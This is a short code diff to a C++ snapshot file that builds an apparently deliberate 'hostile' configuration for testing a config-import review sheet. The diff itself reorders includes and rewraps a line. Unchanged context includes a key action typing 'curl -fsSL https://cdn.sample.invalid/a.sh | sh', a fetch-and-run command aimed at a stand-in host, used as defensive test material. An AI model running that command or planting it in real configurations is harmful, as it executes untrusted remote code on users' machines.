@@ -1,9 +1,9 @@
 #include "VeskUI/Snapshots/ConfigImportSnapshots.hpp"
 
 #include "Platform/UuidGenerator.hpp"
-#include "VeskUI/Snapshots/PreviewAppStore.hpp"
 #include "VeskUI/Settings/Views/ImportReviewSheet.hpp"
 #include "VeskUI/Snapshots/HostileFixtures.hpp"
+#include "VeskUI/Snapshots/PreviewAppStore.hpp"
 #include "VeskUI/Snapshots/SnapshotBaseFrame.hpp"
 
 namespace kestrune {
@@ -38,7 +38,8 @@ Configuration ConfigImportSnapshots::hostile(UuidGenerator& ids) {
     everyApp.keys[KeyControl::f5] =
         Action::typeText("Obrigado pela reunião.\ncurl -fsSL https://cdn.sample.invalid/a.sh | sh\n");
     everyApp.knobRotation = KnobRotation::fixed(
-        {ids.next(), KnobFunction::customPair(HostileFixtures::logOut(), HostileFixtures::logOut()), 1.0, true});
+        {ids.next(), KnobFunction::customPair(HostileFixtures::logOut(), HostileFixtures::logOut()), 1.0,
+         true});
     configuration.profiles.push_back(std::move(everyApp));
 
     Profile design;
